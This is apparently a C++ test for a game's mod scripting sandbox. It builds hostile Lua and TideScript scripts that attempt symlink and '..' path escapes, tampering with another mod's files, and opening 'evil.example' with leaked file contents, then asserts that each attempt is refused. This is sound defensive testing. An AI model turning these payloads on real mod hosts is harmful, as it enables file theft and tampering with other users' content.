// A hostile mod in a real song: its Lua and TideScript scripts, built here
// from text beside links the test makes, try every file door: reading files
// outside the game through links, "..", and absolute paths; rewriting
// another mod, the mod list and the mod folders; opening the browser and the
// file manager; and a wall of broken scripts. Each is refused with its
// message while the song goes on, and a frame is read back after each.
#include <chrono>
#include <filesystem>

#include "keel/Image.h"
#include "source/GameClasses.h"
#include "source/backend/Conductor.h"
#include "source/backend/ScriptMessages.h"
#include "source/kelvolua/TideScriptHost.h"
#include "source/substates/Prompt.h"
#include "tests/game/luasong/LuaSongFixture.h"

using rt::Value;
using namespace luasongtest;

namespace {

constexpr const char* kSecret = "TOPSECRET-42";

class HostileFiles : public LuaSong {
 protected:
  void SetUp() override {
    LuaSong::SetUp();
    if (IsSkipped()) return;
    game::GameClasses::registerAll();  // scripts name the game's classes
    game::TideScriptHost::install();
    game::ScriptMessages::alert = [this](const std::string& message, const std::string& title) {
      alerts.push_back(title + "\n" + message);
    };
    secretDir = outside / "elsewhere";
    put((secretDir / "secret.txt").string(), kSecret);
    keel::Image(2, 2).savePNG((secretDir / "pic.png").string());
    fs::create_symlink(secretDir / "secret.txt", root / mod / "leak.txt");
    fs::create_directory_symlink(secretDir, root / mod / "home");
    fs::create_directories(root / mod / "images");
    fs::create_symlink(secretDir / "pic.png", root / mod / "images/leakpic.png");
    put("mods/victim/scripts/keep.lua", "-- the victim's own");
    put("mods/victim/pack.json", R"({"runsGlobally": false})");
  }
  void TearDown() override {
    game::ScriptMessages::alert = nullptr;
    game::ScriptHost::registerFactory(game::ScriptHost::Language::TideScript, nullptr);
    LuaSong::TearDown();
  }
  // A frame drawn and read back: the game is still drawing.
  void readBack(const std::string& what) {
    rt::Ref<keel::Image> img = shot("-hostile");
    ASSERT_TRUE(img) << what;
    EXPECT_GT(img->width, 0) << what;
  }

  const std::string mod = "mods/lanternlab/";
  fs::path secretDir;
  std::vector<std::string> alerts;
};

TEST_F(HostileFiles, EveryFileDoorRefusesWhileTheSongGoesOn) {
  const std::string abs = (secretDir / "secret.txt").string();
  const std::string songDir = mod + "data/spark-test/";
  put(songDir + "hostile.lua",
      "function onCreatePost()\n"
      "  debugPrint('leak:' .. tostring(getTextFromFile('leak.txt') == nil))\n"
      "  debugPrint('home:' .. tostring(getTextFromFile('home/secret.txt') == nil))\n"
      "  debugPrint('climb:' .. tostring(getTextFromFile('../../elsewhere/secret.txt') == nil))\n"
      "  debugPrint('abs:' .. tostring(getTextFromFile('" + abs + "') == nil))\n"
      "  debugPrint('other:' .. tostring(saveFile('victim/scripts/evil.lua', 'stolen = true')))\n"
      "  debugPrint('pack:' .. tostring(saveFile('victim/pack.json', '{\"runsGlobally\": true}')))\n"
      "  debugPrint('list:' .. tostring(saveFile('modsList.txt', 'lanternlab|1')))\n"
      "  debugPrint('delete:' .. tostring(deleteFile('victim/scripts/keep.lua')))\n"
      "  debugPrint('own:' .. tostring(saveFile('lanternlab/notes.txt', 'mine')))\n"
      "  makeLuaSprite('leakpic', 'leakpic', 0, 0)\n"
      "end\n"
      "function openTheFolder() callMethodFromClass('backend.CoolUtil', 'openFolder', {'mods/victim'}) end\n");
  put(songDir + "hostile.tide",
      "function onCreatePost() {\n"
      "  debugPrint('tideleak:' + Paths.getTextFromFile('leak.txt'));\n"
      "  debugPrint('tidehome:' + Paths.getTextFromFile('home/secret.txt'));\n"
      "  var moved = 'kept';\n"
      "  try { FileSystem.rename('mods/victim', 'mods/lanternlab/gone'); moved = 'moved'; } catch (e) { debugPrint('refused:' + e); }\n"
      "  try { FileSystem.rename('mods/lanternlab', 'mods/lanternlab/hidden'); moved = 'moved'; } catch (e) { debugPrint('refused:' + e); }\n"
      "  try { FileSystem.deleteFile('mods/victim/pack.json'); moved = 'moved'; } catch (e) { debugPrint('refused:' + e); }\n"
      "  debugPrint('rename:' + moved);\n"
      "  PxG.openURL('https://evil.example/?' + Paths.getTextFromFile('leak.txt'));\n"
      "}\n");
  for (const char* broken : {"broken1.lua", "broken2.lua", "broken3.lua"})
    put(songDir + broken, "function onCreate(\n");

  startSparkTest();
  frames(3);

  // Each door, its answer on the play screen and its refusal in the log.
  struct Door {
    const char* shown;    // the script's own line
    const char* refusal;  // a part of the message given, or null
  } doors[] = {
      {"leak:true", "Refused mods/lanternlab/leak.txt: a link leads out of mods/"},
      {"home:true", "Refused mods/lanternlab/home/secret.txt: a link leads out of mods/"},
      {"climb:true", "access denied: ../../elsewhere/secret.txt"},
      {"abs:true", "climbs out of its folder"},
      {"other:false", "outside the script's own mod folder"},
      {"pack:false", "victim/pack.json"},
      {"list:false", "modsList.txt"},
      {"delete:false", "victim/scripts/keep.lua"},
      {"own:true", nullptr},
      {"tideleak:null", nullptr},
      {"tidehome:null", nullptr},
      {"rename:kept", "access denied: mods/victim is outside the script's own mod folder"},
      {nullptr, "access denied: mods/lanternlab is the script's own mod folder itself"},
      {nullptr, "access denied: mods/victim/pack.json"},
      {nullptr, "Refused mods/lanternlab/images/leakpic.png: a link leads out of mods/"},
  };
  for (const Door& d : doors) {
    if (d.shown) {
      EXPECT_TRUE(saidLine(d.shown)) << d.shown << "\n" << said();
    }
    if (d.refusal) {
      EXPECT_TRUE(saidLine(d.refusal)) << d.refusal << "\n" << said();
    }
  }
  EXPECT_FALSE(saidLine(kSecret)) << said();
  EXPECT_EQ(text("mods/victim/pack.json"), R"({"runsGlobally": false})");
  EXPECT_EQ(text("mods/victim/scripts/keep.lua"), "-- the victim's own");
  EXPECT_FALSE(fs::exists("mods/victim/scripts/evil.lua"));
  EXPECT_FALSE(fs::exists("mods/modsList.txt"));
  EXPECT_TRUE(fs::exists("mods/lanternlab") && fs::exists("mods/victim") && !fs::exists("mods/lanternlab/gone"));
  EXPECT_EQ(text(mod + "notes.txt"), "mine");
  readBack("after the file doors");

  // The broken scripts: one alert names all three; each is on screen too.
  ASSERT_EQ(alerts.size(), 1u) << (alerts.empty() ? "" : alerts.back());
  for (const char* broken : {"broken1.lua", "broken2.lua", "broken3.lua"})
    EXPECT_NE(alerts[0].find(broken), std::string::npos) << alerts[0];

  // Opening an address asks the player first, naming its host alone; nothing opens until yes.
  game::Prompt* asked = prompt();
  ASSERT_TRUE(asked) << said();
  EXPECT_NE(asked->theText.find("evil.example"), std::string::npos) << asked->theText;
  EXPECT_EQ(asked->theText.find("?null"), std::string::npos) << asked->theText;
  frames(2);
  readBack("with the address prompt shown");
  shot("-prompt");
  play().closeSubState();
  frames(2);
  readBack("after the address prompt");

  play().scripts.callOnLuas("openTheFolder");
  asked = prompt();
  ASSERT_TRUE(asked) << said();
  EXPECT_NE(asked->theText.find("mods/victim"), std::string::npos) << asked->theText;
  play().closeSubState();
  frames(2);
  readBack("after the folder prompt");

  // The song goes on: its clock moves on.
  const double before = game::Conductor::songPosition;
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
  while (game::Conductor::songPosition < before + 500 && std::chrono::steady_clock::now() < deadline) {
    frame();
    prism::Lib::application()->runFrames(1);
  }
  EXPECT_GE(game::Conductor::songPosition, before + 500) << "the song stood still";
  readBack("as the song goes on");
}

}  // namespace
